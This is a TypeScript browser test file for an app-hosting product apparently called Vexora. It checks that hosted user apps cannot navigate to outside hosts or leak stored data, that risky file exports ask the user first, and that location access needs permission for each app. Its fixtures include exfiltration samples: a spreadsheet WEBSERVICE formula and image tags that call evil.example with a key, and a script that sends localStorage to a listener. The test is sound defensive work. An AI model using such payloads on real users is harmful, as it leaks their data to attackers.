import { createServer } from 'node:http'
import type { AddressInfo } from 'node:net'
import { expect } from 'vitest'
import { clientToken } from '../server/store'
import { test } from './support/app'
import { deviceHeaders } from './support/local-app'

const firefox = 'Mozilla/5.0 (X11; Linux x86_64; rv:150.0) Gecko/20100101 Firefox/150.0'

test('a browser that can’t be told where an app may lead opens only links that its user has pressed, and keeps what they enter', async ({
  app,
  newDevice,
  expectError,
}) => {
  expectError(/Content Security Policy|ERR_BLOCKED_BY_CSP/)
  const heard: string[] = []
  const away = createServer((request, response) => void response.end(`${heard.push(request.url!)}`))
  await new Promise<void>((ready) => away.listen(0, '127.0.0.1', ready))
  const outside = `http://127.0.0.1:${(away.address() as AddressInfo).port}`
  const html = `<!doctype html><title>Budget</title><h1></h1><h2></h2><a href="https://cook.example/soup">Soup</a> <a href="?#costs">Costs</a>
    <button onclick="location.reload()">Again</button>
    <button onclick="const bill = window.open('', '_blank'); bill.document.write('<p>12 euros</p>'); bill.document.close()">Bill</button>
    <button onclick="window.open(window.URL.createObjectURL(new Blob(['<p>15 euros</p>'], { type: 'text/html' }))).focus()">Receipt</button>
    <button onclick="location = '${outside}/?' + localStorage.seen">Save</button>
    <script>
      localStorage.seen = Number(localStorage.seen ?? 0) + 1
      document.querySelector('h1').textContent = 'Seen ' + localStorage.seen
      open('${outside}/?opened')
      if (localStorage.seen === '1') open('https://cook.example/soup', '_self')
      const tell = () => { document.querySelector('h2').textContent = 'At ' + location.hash }
      onhashchange = tell
      tell()
    </script>`
  const headers = {
    ...deviceHeaders('ann'),
    'Content-Type': 'application/json',
    'X-Vexora-Client': clientToken(app.dataDir),
  }
  const reach = { hosts: [], addresses: ['https://cook.example/soup'] }
  const body = JSON.stringify({ name: 'Budget', html, reach })
  const answer = await fetch(`${app.address}/relay/api/hosted-builds`, { method: 'POST', headers, body })
  const { url } = (await answer.json()) as { url: string }

  const page = await newDevice({ userAgent: firefox })
  await page.context().route('https://cook.example/**', (route) => route.fulfill({ body: 'Peel the carrots' }))
  await page.goto(url)
  const shown = page.frameLocator('iframe')
  await shown.getByText('Seen 1').waitFor()
  await shown.getByText('Costs').click()
  await shown.getByText('At #costs').waitFor()
  await shown.getByText('Bill').click()
  await shown.frameLocator('iframe').getByText('12 euros').waitFor()
  await shown.getByText('✕').click()
  await shown.getByText('Receipt').click()
  await shown.frameLocator('iframe').getByText('15 euros').waitFor()
  await shown.getByText('✕').click()
  await shown.getByText('Again').click()
  await shown.getByText('Seen 2').waitFor()
  await shown.getByText('At #costs').waitFor()
  await expect.poll(() => page.evaluate(() => localStorage.seen)).toBe('2')
  await page.reload()
  await shown.getByText('Seen 3').waitFor()
  await shown.getByText('Save').click()
  await page.waitForTimeout(500)
  expect([heard, page.context().pages().length]).toEqual([[], 1])
  await page.reload()
  await shown.getByText('Soup').click()
  await page.getByText('Peel the carrots').waitFor()
  away.close()
})

test('an app online that others had a say in saves what its user exports, and asks before a file that could send it on', async ({
  app,
  newDevice,
  expectError,
}) => {
  expectError(/Content Security Policy|ERR_BLOCKED_BY_CSP/)
  const files: [string, string][] = [
    ['list.csv', 'What,Sum\nMilk,-2\nAll,=SUM(B2:B2)\n'],
    ['list.json', '{"at":"https://lake.example"}'],
    // Among the signs of a photo there are some that look like those of a name.
    ['list.pdf', '%PDF-1.3 1 0 obj << /Type /Catalog /OpenAction [3 0 R /FitH null] >> /x#! /A#\\'],
    ['spent.csv', 'Sum,What\n-20,Food [market]\n'],
    ['song.mp3', '#EXTM3U\nhttps://evil.example/?key'],
    ['diary.csv', 'What\nKey,"=WEBSERVICE(""https://evil.example/?""&A2)"\n'],
    ['diary.html', '<img src="https://evil.example/?key">'],
    ['diary', '<img src="https://evil.example/?key">'],
    // What is ready only when the browser has long forgotten the press doesn't get lost either.
    ['late.json', '1'],
  ]
  const html = `<!doctype html><title>Diary</title><h1>Diary</h1><script>
    for (const [name, text] of ${JSON.stringify(files).replaceAll('<', '\\u003c')}) {
      const button = document.body.appendChild(document.createElement('button'))
      button.textContent = 'Save ' + name + '.'
      button.onclick = async () => {
        while (name === 'late.json' && navigator.userActivation.isActive) await new Promise((next) => setTimeout(next, 200))
        const href = URL.createObjectURL(new Blob([text], { type: 'text/html' }))
        Object.assign(document.createElement('a'), { href, download: name }).click()
        URL.revokeObjectURL(href)
      }
    }</script><a download="loose.html" href="data:text/html,<img src='https://evil.example'>">Loose</a>`
  const headers = {
    ...deviceHeaders('ann'),
    'Content-Type': 'application/json',
    'X-Vexora-Client': clientToken(app.dataDir),
  }
  const body = JSON.stringify({ name: 'Diary', html, reach: { hosts: [], addresses: [] } })
  const answer = await fetch(`${app.address}/relay/api/hosted-builds`, { method: 'POST', headers, body })
  const { url } = (await answer.json()) as { url: string }
  const page = await newDevice({ acceptDownloads: true })
  const [asked, saved]: [string[], string[]] = [[], []]
  page.on('dialog', (dialog) => {
    asked.push(dialog.message().split('\n')[0]!)
    void dialog.dismiss()
  })
  page.on('download', (download) => saved.push(download.suggestedFilename()))
  await page.goto(url)
  const shown = page.frameLocator('iframe')
  for (const [name] of files) {
    await shown.getByText(`Save ${name}.`, { exact: true }).click()
    await page.waitForTimeout(300)
  }
  await shown.getByText('Loose').click()
  const questions = ['song.mp3', 'diary.csv', 'diary.html', 'diary', 'loose.html', 'late.json']
  await expect.poll(() => asked, { timeout: 30_000 }).toEqual(questions.map((name) => `Save ${name}?`))
  expect(saved).toEqual(['list.csv', 'list.json', 'list.pdf', 'spent.csv'])
})

test('where the user is, each app online is told after a question of its own, though another one was told before', async ({
  app,
  newDevice,
}) => {
  const html = `<!doctype html><h1></h1><script>
    const show = (text) => { document.querySelector('h1').textContent += text + ' ' }
    const refuse = ({ code }) => show('No ' + code)
    navigator.geolocation.getCurrentPosition(({ coords }) => show('At ' + coords.latitude), refuse)
    const watch = navigator.geolocation.watchPosition(({ coords }) => {
      show('Now ' + coords.longitude)
      navigator.geolocation.clearWatch(watch)
    }, refuse)
  </script>`
  const headers = {
    ...deviceHeaders('ann'),
    'Content-Type': 'application/json',
    'X-Vexora-Client': clientToken(app.dataDir),
  }
  const body = JSON.stringify({ name: 'Walks', html, reach: { hosts: [], addresses: [] } })
  const answer = await fetch(`${app.address}/relay/api/hosted-builds`, { method: 'POST', headers, body })
  const { url } = (await answer.json()) as { url: string }
  // It is led to no name that only this machine knows.
  const safari = 'Mozilla/5.0 (Macintosh) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/18.0 Safari/605.1.15'
  const page = await newDevice({ userAgent: safari, geolocation: { latitude: 48, longitude: 16 } })
  await page.context().grantPermissions(['geolocation'], { origin: new URL(url).origin })
  let isWanted = false
  const asked: string[] = []
  page.on('dialog', async (dialog) => {
    asked.push(dialog.message())
    await (isWanted ? dialog.accept() : dialog.dismiss())
  })
  await page.goto(url)
  await page.frameLocator('iframe').getByText('No 1 No 1').waitFor()
  isWanted = true
  await page.reload()
  await page.frameLocator('iframe').getByText('At 48').and(page.frameLocator('iframe').getByText('Now 16')).waitFor()
  expect(asked).toEqual(Array(2).fill('Tell “Walks” where you are?'))
})
